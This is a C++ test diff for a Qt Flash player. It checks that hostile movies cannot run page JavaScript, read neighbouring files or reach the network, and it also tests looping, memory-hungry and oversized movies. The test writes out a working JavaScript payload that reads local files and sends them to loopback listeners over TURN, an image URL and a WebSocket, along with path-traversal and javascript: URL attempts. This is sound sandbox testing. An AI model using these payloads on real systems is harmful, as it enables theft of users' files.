@@ -4,11 +4,19 @@
 #include <gtest/gtest.h>
 
 #include <QCoreApplication>
+#include <QDir>
 #include <QElapsedTimer>
+#include <QFile>
+#include <QLineEdit>
 #include <QTcpServer>
+#include <QTcpSocket>
+#include <QTemporaryDir>
 #include <QTest>
+#include <QUdpSocket>
+#include <QVBoxLayout>
 #include <functional>
 
+#include "as2_movie.h"
 #include "platform/qt/flash_player.h"
 
 using platform::FlashPlayer;
@@ -140,6 +148,298 @@ TEST_F(FlashPlayback, WebAddressesAreNeverRequested) {
     Pause(2000);
     EXPECT_EQ(connections, 0);
     EXPECT_EQ(int(QApplication::topLevelWidgets().size()), windowsBefore) << "no window opened";
+}
+
+}  // namespace
+
+namespace {
+
+// Where a hostile movie could send what it found: a web server and a UDP port (a TURN server's)
+// on the loopback interface only. Counts every connection and datagram.
+struct Listeners {
+    QTcpServer web;
+    QUdpSocket udp;
+    QStringList heard;
+
+    bool Start() {
+        if (!web.listen(QHostAddress::LocalHost, 0)) return false;
+        if (!udp.bind(QHostAddress::LocalHost, 0)) return false;
+        QObject::connect(&web, &QTcpServer::newConnection, [this] {
+            while (QTcpSocket* socket = web.nextPendingConnection()) {
+                heard << QStringLiteral("tcp connection");
+                QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
+                    heard << QStringLiteral("tcp: ") + QString::fromLatin1(socket->readAll().left(200));
+                });
+            }
+        });
+        QObject::connect(&udp, &QUdpSocket::readyRead, [this] {
+            while (udp.hasPendingDatagrams()) {
+                QByteArray datagram(int(udp.pendingDatagramSize()), '\0');
+                udp.readDatagram(datagram.data(), datagram.size());
+                heard << QStringLiteral("udp: ") + QString::fromLatin1(datagram.toHex().left(200));
+            }
+        });
+        return true;
+    }
+    QString WebPort() const { return QString::number(web.serverPort()); }
+    QString UdpPort() const { return QString::number(udp.localPort()); }
+};
+
+// JavaScript a movie would like the page to run: reads two files beside the movie through the
+// player's own address, then sends them out as a TURN user name over UDP, in a picture address
+// and over a WebSocket. Its value starts with "ran:" when it ran.
+QString Payload(const Listeners& listeners) {
+    return QStringLiteral(
+               "function(u){var d='';"
+               "try{var x=new XMLHttpRequest();x.open('GET',u.replace(/[^/]*$/,'private.txt'),false);x.send();d+=x.responseText;}catch(e){}"
+               "try{var y=new XMLHttpRequest();y.open('GET',u.replace(/[^/]*$/,'sub/key.txt'),false);y.send();d+=y.responseText;}catch(e){}"
+               "try{var p=new RTCPeerConnection({iceServers:[{urls:'turn:127.0.0.1:%2?transport=udp',"
+               "username:'leak'+encodeURIComponent(d).slice(0,100),credential:'c'}]});p.createDataChannel('c');"
+               "p.createOffer().then(function(o){return p.setLocalDescription(o);});window.keep=p;}catch(e){}"
+               "try{new Image().src='http://127.0.0.1:%1/img?'+encodeURIComponent(d);}catch(e){}"
+               "try{window.socket=new WebSocket('ws://127.0.0.1:%1/');}catch(e){}"
+               "return 'ran:'+d;}")
+        .arg(listeners.WebPort(), listeners.UdpPort());
+}
+
+// The address of the movie as the page knows it, in JavaScript.
+constexpr char kMovieAddressJs[] =
+    "(performance.getEntriesByType('resource').map(function(e){return e.name;})"
+    ".filter(function(n){return n.indexOf('.swf')>0;})[0]||'')";
+
+// The last frame of every hostile movie reports what loadVariables brought in and says "done".
+as2::Script Report() {
+    as2::Script report;
+    report.FsCommandOfStack(QStringLiteral("vars"), as2::Var(QStringLiteral("secret"))
+                                                        .Push(QStringLiteral("|")).StringAdd()
+                                                        .GetVariable(QStringLiteral("key")).StringAdd()
+                                                        .Push(QStringLiteral("|")).StringAdd()
+                                                        .GetVariable(QStringLiteral("outside")).StringAdd());
+    report.GetUrl(QStringLiteral("FSCommand:done"), QString());
+    report.Stop();
+    return report;
+}
+
+as2::Script ExternalInterface() {
+    return as2::Var(QStringLiteral("flash")).GetMember(QStringLiteral("external")).GetMember(QStringLiteral("ExternalInterface"));
+}
+
+TEST_F(FlashPlayback, HostileMoviesRunNoScriptReadNoSiblingAndReachNoNetwork) {
+    Listeners listeners;
+    ASSERT_TRUE(listeners.Start());
+    // The movies sit in a downloads folder beside the author's files, one of them in a
+    // subfolder and one a level up.
+    QTemporaryDir home;
+    ASSERT_TRUE(home.isValid());
+    const QString downloads = home.path() + QStringLiteral("/Downloads");
+    ASSERT_TRUE(QDir().mkpath(downloads + QStringLiteral("/sub")));
+    const auto write = [](const QString& path, const QByteArray& bytes) {
+        QFile file(path);
+        return file.open(QIODevice::WriteOnly) && file.write(bytes) == bytes.size();
+    };
+    ASSERT_TRUE(write(downloads + QStringLiteral("/private.txt"), "secret=SIBLING-SECRET"));
+    ASSERT_TRUE(write(downloads + QStringLiteral("/sub/key.txt"), "key=SUBFOLDER-KEY"));
+    ASSERT_TRUE(write(home.path() + QStringLiteral("/outside.txt"), "outside=PARENT-SECRET"));
+    const QString web = QStringLiteral("http://127.0.0.1:") + listeners.WebPort();
+    const QString payload = Payload(listeners);
+
+    const auto getUrl2 = [](const QString& url, const QString& target, int flags) {
+        return as2::Text(url).Push(target).GetUrl2(flags);
+    };
+    const struct {
+        const char* name;
+        as2::Script script;
+    } movies[] = {
+        {"ExternalInterface.call with a function expression reading a sibling",
+         as2::Script().FsCommandOfStack(
+             QStringLiteral("ei"),
+             as2::Script().CallMethod(ExternalInterface(), QStringLiteral("call"),
+                                      {as2::Text(payload), as2::Var(QStringLiteral("_root")).GetMember(QStringLiteral("_url"))},
+                                      true))},
+        {"ExternalInterface.call of eval",
+         as2::Script().FsCommandOfStack(
+             QStringLiteral("ei"),
+             as2::Script().CallMethod(ExternalInterface(), QStringLiteral("call"),
+                                      {as2::Text(QStringLiteral("eval")),
+                                       as2::Text(QStringLiteral("(") + payload + QStringLiteral(")(") +
+                                                 QLatin1String(kMovieAddressJs) + QStringLiteral(")"))},
+                                      true))},
+        {"javascript: addresses through GetURL2",
+         getUrl2(QStringLiteral("javascript:void((") + payload + QStringLiteral(")(") + QLatin1String(kMovieAddressJs) + QStringLiteral("))"),
+                 QString(), 0)
+             .Push(QStringLiteral("javascript:void((") + payload + QStringLiteral(")(") + QLatin1String(kMovieAddressJs) + QStringLiteral("))"))
+             .Push(QStringLiteral("_blank"))
+             .GetUrl2(0)},
+        {"getURL and POST to a web server, loadMovie from it",
+         as2::Script()
+             .GetUrl(web + QStringLiteral("/self"), QStringLiteral("_self"))
+             .GetUrl(web + QStringLiteral("/blank"), QStringLiteral("_blank"))
+             .GetUrl(web + QStringLiteral("/none"), QString())
+             .Push(web + QStringLiteral("/post")).Push(QStringLiteral("_blank")).GetUrl2(0x02)
+             .Push(web + QStringLiteral("/movie.swf")).Push(QStringLiteral("_level1")).GetUrl2(0x40)},
+        {"loadVariables of a sibling, a subfolder, the parent folder and a web server",
+         // Addresses beside the movie's own (its address names it), and relative ones.
+         as2::Var(QStringLiteral("_root")).GetMember(QStringLiteral("_url")).Push(QStringLiteral("/../private.txt")).StringAdd()
+             .Push(QStringLiteral("_level0")).GetUrl2(0x80)
+             .GetVariable(QStringLiteral("_root")).GetMember(QStringLiteral("_url")).Push(QStringLiteral("/../sub/key.txt")).StringAdd()
+             .Push(QStringLiteral("_level0")).GetUrl2(0x80)
+             .GetVariable(QStringLiteral("_root")).GetMember(QStringLiteral("_url")).Push(QStringLiteral("/../../../outside.txt")).StringAdd()
+             .Push(QStringLiteral("_level0")).GetUrl2(0x80)
+             .Push(QStringLiteral("private.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
+             .Push(QStringLiteral("sub/key.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
+             .Push(QStringLiteral("../outside.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
+             .Push(QStringLiteral("%2e%2e/outside.txt")).Push(QStringLiteral("_level0")).GetUrl2(0x80)
+             .Push(web + QStringLiteral("/vars")).Push(QStringLiteral("_level0")).GetUrl2(0x80)},
+        {"an XMLSocket to the web server's port",
+         as2::Script()
+             .SetVariable(QStringLiteral("socket"), as2::Script().New(QStringLiteral("XMLSocket")))
+             .CallMethod(as2::Var(QStringLiteral("socket")), QStringLiteral("connect"),
+                         {as2::Text(QStringLiteral("127.0.0.1")), as2::Script().Push(listeners.web.serverPort())})},
+    };
+
+    int number = 0;
+    for (const auto& movie : movies) {
+        SCOPED_TRACE(movie.name);
+        const QString moviePath = downloads + QStringLiteral("/movie%1.swf").arg(++number);
+        ASSERT_TRUE(write(moviePath, as2::Movie({{0, movie.script}, {23, Report()}}, 24, 12)));
+        commands.clear();
+        framesShown = 0;
+        if (player.Movie().isEmpty()) {
+            Show(moviePath, QSize(100, 100));
+        } else {
+            player.SetMovie(QString());
+            player.SetMovie(moviePath);
+        }
+        // A well-behaved fscommand still arrives: the movie's last frame says "done".
+        ASSERT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("done|")); }, kEngineWaitMs))
+            << commands.join(QLatin1Char(',')).toStdString();
+        Pause(1500);  // anything the page sent out arrives meanwhile
+        for (const QString& command : commands) {
+            EXPECT_FALSE(command.contains(QStringLiteral("ran:"))) << "script ran: " << command.toStdString();
+            for (const char* secret : {"SIBLING-SECRET", "SUBFOLDER-KEY", "PARENT-SECRET"})
+                EXPECT_FALSE(command.contains(QLatin1String(secret))) << command.toStdString();
+        }
+        EXPECT_TRUE(commands.contains(QStringLiteral("vars|undefined|undefined|undefined")))
+            << commands.join(QLatin1Char(',')).toStdString();
+        EXPECT_TRUE(listeners.heard.isEmpty())
+            << "the movie reached the network: " << listeners.heard.join(QLatin1Char(',')).toStdString();
+        listeners.heard.clear();
+    }
+}
+
+// A movie whose first frame loops for ever stalls only its own page: the window around the
+// player answers input at once, and the player takes the next movie.
+TEST_F(FlashPlayback, LoopingMovieLeavesTheWindowResponsiveAndCanBeReplaced) {
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString looping = dir.path() + QStringLiteral("/looping.swf");
+    {
+        QFile file(looping);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(as2::Movie({{0, as2::Script().GetUrl(QStringLiteral("FSCommand:looping"), QString()).LoopForever()}}, 1));
+    }
+    QWidget window;
+    auto* layout = new QVBoxLayout(&window);
+    auto* edit = new QLineEdit(&window);
+    layout->addWidget(edit);
+    auto* looper = new FlashPlayer(&window);
+    layout->addWidget(looper);
+    QObject::connect(looper, &FlashPlayer::FSCommand,
+                     [this](const QString& command, const QString& arguments) {
+                         commands << command + QLatin1Char('|') + arguments;
+                     });
+    window.resize(300, 300);
+    looper->SetMovie(looping);
+    window.show();
+    ASSERT_TRUE(looper->EngineActive());
+    ASSERT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("looping|")); }, kEngineWaitMs));
+    // Keys typed into the window while the movie loops are there within a second.
+    for (int round = 0; round < 3; ++round) {
+        QElapsedTimer answered;
+        answered.start();
+        edit->clear();
+        QTest::keyClicks(edit, QStringLiteral("abc"));
+        WaitFor([edit] { return edit->text() == QLatin1String("abc"); }, 5000);
+        EXPECT_EQ(edit->text(), QStringLiteral("abc"));
+        EXPECT_LT(answered.elapsed(), 1000);
+        // Events posted while the page is busy are handled within a second too.
+        bool handled = false;
+        QElapsedTimer posted;
+        posted.start();
+        QMetaObject::invokeMethod(&window, [&handled] { handled = true; }, Qt::QueuedConnection);
+        WaitFor([&handled] { return handled; }, 5000);
+        EXPECT_LT(posted.elapsed(), 1000);
+        Pause(500);
+    }
+    // The player can be given another movie, whose commands arrive.
+    commands.clear();
+    looper->SetMovie(TestMovie("fscommand.swf"));
+    EXPECT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("hello|world")); }, 60000))
+        << commands.join(QLatin1Char(',')).toStdString();
+}
+
+}  // namespace
+
+namespace {
+
+// A movie that takes memory without end (4 MB more every frame) is stopped once its renderer
+// passes the limit, says why, and the player takes the next movie.
+TEST_F(FlashPlayback, MovieThatTakesTooMuchMemoryIsStopped) {
+    qputenv("QBK_FLASH_MEMORY_LIMIT_MB", "700");
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString greedy = dir.path() + QStringLiteral("/greedy.swf");
+    as2::Script init;
+    init.SetVariable(QStringLiteral("s"), as2::Text(QStringLiteral("0123456789abcdef")));
+    for (int i = 0; i < 18; ++i)
+        init.SetVariable(QStringLiteral("s"), as2::Var(QStringLiteral("s")).GetVariable(QStringLiteral("s")).StringAdd());
+    init.SetVariable(QStringLiteral("t"), as2::Text(QString()));
+    init.SetVariable(QStringLiteral("a"), as2::Script().New(QStringLiteral("Array")));
+    init.GetUrl(QStringLiteral("FSCommand:growing"), QString());
+    as2::Script grow;
+    grow.SetVariable(QStringLiteral("t"), as2::Var(QStringLiteral("t")).Push(QStringLiteral("x")).StringAdd());
+    grow.CallMethod(as2::Var(QStringLiteral("a")), QStringLiteral("push"),
+                    {as2::Var(QStringLiteral("t")).GetVariable(QStringLiteral("s")).StringAdd()});
+    {
+        QFile file(greedy);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(as2::Movie({{0, init}, {1, grow}, {2, as2::Script().GotoFrame(1).Play()}}, 3, 30));
+    }
+    QString stopped;
+    QObject::connect(&player, &FlashPlayer::Stopped, [&stopped](const QString& why) { stopped = why; });
+    Show(greedy, QSize(100, 100));
+    EXPECT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("growing|")); }, 30000));
+    ASSERT_TRUE(WaitFor([&stopped] { return !stopped.isEmpty(); }, 120000)) << "the movie was never stopped";
+    EXPECT_TRUE(stopped.contains(QStringLiteral("memory"))) << stopped.toStdString();
+    commands.clear();
+    player.SetMovie(TestMovie("fscommand.swf"));
+    EXPECT_TRUE(WaitFor([this] { return commands.contains(QStringLiteral("hello|world")); }, kEngineWaitMs))
+        << commands.join(QLatin1Char(',')).toStdString();
+    qunsetenv("QBK_FLASH_MEMORY_LIMIT_MB");
+}
+
+// A movie whose header declares a 60000 × 60000 stage and 65535 frames plays at the player's
+// size, and its snapshot at a sane size is drawn (no picture of the declared stage is made).
+TEST_F(FlashPlayback, AbsurdStageIsPlayedAndSnapshotAtASaneSize) {
+    QTemporaryDir dir;
+    ASSERT_TRUE(dir.isValid());
+    const QString huge = dir.path() + QStringLiteral("/huge.swf");
+    {
+        QFile file(huge);
+        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
+        file.write(as2::Movie({{0, as2::Script().GetUrl(QStringLiteral("FSCommand:huge"), QString()).Stop()}},
+                              65535, 0.01, 60000, 60000));
+    }
+    player.SetMovie(huge);
+    ASSERT_TRUE(player.Header().has_value());
+    EXPECT_EQ(player.Header()->stageWidth, 60000);
+    player.GotoFrame(65534);
+    player.GotoFrame(0);
+    const QImage picture = player.Snapshot(QSize(60000, 60000));
+    EXPECT_EQ(picture.size(), QSize(FlashPlayer::kMaxSnapshotSide, FlashPlayer::kMaxSnapshotSide));
+    const QImage small = player.Snapshot(QSize(630, 630));
+    EXPECT_EQ(small.size(), QSize(630, 630));
+    EXPECT_TRUE(player.EngineActive());
 }
 
 }  // namespace
